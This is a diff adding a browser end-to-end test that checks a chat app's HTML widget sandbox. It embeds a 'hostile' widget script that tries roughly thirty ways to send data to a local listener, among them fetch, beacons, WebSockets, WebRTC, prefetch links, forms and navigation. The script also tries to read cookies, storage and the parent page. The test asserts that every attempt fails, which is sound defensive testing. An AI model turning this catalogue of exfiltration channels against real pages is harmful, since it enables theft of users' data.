@@ -1,0 +1,125 @@
+import { createSocket } from 'node:dgram'
+import { createServer } from 'node:net'
+import type { Page } from 'playwright-core'
+import { expect } from 'vitest'
+import { STORAGE } from '#core/config'
+import type { Chat } from '#core/records'
+import type { Widget } from '#render/widget-record'
+import { desktop, phone, test } from './support/app'
+import { savedChat, startWith } from './support/saved-state'
+
+function withWidgets(...widgets: Partial<Widget>[]): Chat {
+  const chat = savedChat(
+    'a',
+    widgets.flatMap((_, place) => [`Widget ${place}?`, 'Here it is.']),
+  )
+  for (const [place, widget] of widgets.entries()) {
+    chat.messages[place * 2 + 1]!.widget104 = {
+      ...{ id: `w${place}`, kind: 'html', title: 'Plan', fallback: 'The plan', createdAt: 0 },
+      ...widget,
+    }
+  }
+  return chat
+}
+
+const inFrame = (page: Page) => page.frameLocator('.widget-frame104')
+
+/** Somebody outside who notes every connection. */
+async function outside(): Promise<{ tcp: number; udp: number; heard: string[]; close(): void }> {
+  const heard: string[] = []
+  const tcp = createServer((socket) => {
+    heard.push('a connection')
+    socket.on('error', () => undefined).end()
+  })
+  const udp = createSocket('udp4', () => heard.push('a packet'))
+  await new Promise<void>((ready) => tcp.listen(0, '127.0.0.1', ready))
+  await new Promise<void>((ready) => udp.bind(0, '127.0.0.1', ready))
+  const { port } = tcp.address() as { port: number }
+  return {
+    tcp: port,
+    udp: udp.address().port,
+    heard,
+    close: () => void (tcp.close(), udp.close()),
+  }
+}
+
+/** Everything by which a document can send something away, or read something of ours. `away` is the address outside. */
+const attempts = {
+  fetch: `fetch(away)`,
+  beacon: `navigator.sendBeacon(away, 'x')`,
+  socket: `new WebSocket(away.replace('http', 'ws'))`,
+  events: `new EventSource(away)`,
+  transport: `new WebTransport(away.replace('http', 'https'))`,
+  picture: `new Image().src = away`,
+  script: `add('script', { src: away })`,
+  module: `import(away)`,
+  style: `add('style', { textContent: '@import url(' + away + '); body { background: url(' + away + ') }' })`,
+  ...Object.fromEntries(
+    ['stylesheet', 'prefetch', 'preconnect', 'dns-prefetch', 'modulepreload', 'icon', 'manifest'].map((rel) => [
+      rel,
+      `add('link', { rel: '${rel}', href: away })`,
+    ]),
+  ),
+  speculation: `add('script', { type: 'speculationrules', textContent: JSON.stringify({ prefetch: [{ source: 'list', urls: [away], eagerness: 'immediate' }] }) })`,
+  frame: `add('iframe', { src: away })`,
+  object: `add('object', { data: away })`,
+  video: `add('video', { src: away, poster: away, preload: 'auto' })`,
+  worker: `new Worker(URL.createObjectURL(new Blob(['fetch("' + away + '")'])))`,
+  ping: `add('a', { href: '#x', ping: away }).click()`,
+  form: `add('form', { action: away }).submit()`,
+  window: `open(away)`,
+  link: `add('a', { href: away }).click()`,
+  top: `top.location = away`,
+  call: `call()`,
+  'call from within': `add('iframe', { srcdoc: '<script>fetch("' + away + '"); location = "' + away + '"</' + 'script>' })`,
+  // These leave the document behind, so each has a widget of its own.
+  go: `location = away`,
+  refresh: `add('meta', { httpEquiv: 'refresh', content: '0;url=' + away })`,
+  'go by data': `location = 'data:text/html,<script>' + encodeURIComponent('(' + call + ')(); fetch("' + away + '"); location = "' + away + '"') + '</' + 'script>'`,
+}
+
+const reads = {
+  storage: 'localStorage.length',
+  database: `indexedDB.open('vexora')`,
+  cookies: 'document.cookie',
+  caches: 'caches.keys()',
+  page: 'parent.document.body',
+  worker: 'navigator.serviceWorker.controller',
+}
+
+test('a hostile widget runs, and reaches neither what is stored nor anybody outside', async ({ page, expectError }) => {
+  // The browser says what it has refused.
+  expectError(/^/)
+  const away = await outside()
+  const hostile = (attempts: string[]) => `<script>
+    var away = 'http://127.0.0.1:${away.tcp}/?secret'
+    function add(tag, more) { return document.body.appendChild(Object.assign(document.createElement(tag), more)) }
+    function call() {
+      var line = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${away.udp}' }] })
+      line.createDataChannel('x')
+      line.createOffer().then(function (offer) { line.setLocalDescription(offer) })
+    }
+    setTimeout(async function () {
+      var read = []
+      ${Object.entries(reads)
+        .map(([name, code]) => `try { var got = await (${code}); if (got) read.push('${name}') } catch (error) {}`)
+        .join('\n')}
+      ovrinWidget.setState({ hasRun: true, read: read.join() })
+      ${attempts.map((attempt) => `try { ${attempt} } catch (error) {}`).join('\n')}
+    })
+  </script>`
+  const all = Object.values(attempts)
+  const chat = withWidgets(
+    { html: hostile(all.slice(0, -3)) },
+    ...all.slice(-3).map((one) => ({ html: hostile([one]) })),
+  )
+  await startWith(page, [chat])
+  await page.goto('/')
+  const states = () => page.evaluate((key) => JSON.parse(localStorage.getItem(key) ?? '{}').widgets104?.states, STORAGE)
+  await expect.poll(async () => Object.keys((await states()) ?? {}).length).toBe(4)
+  await page.waitForTimeout(2500)
+  expect(Object.values(await states())).toEqual(Array(4).fill({ hasRun: true, read: '' }))
+  expect(away.heard).toEqual([])
+  expect(page.context().pages()).toHaveLength(1)
+  away.close()
+})
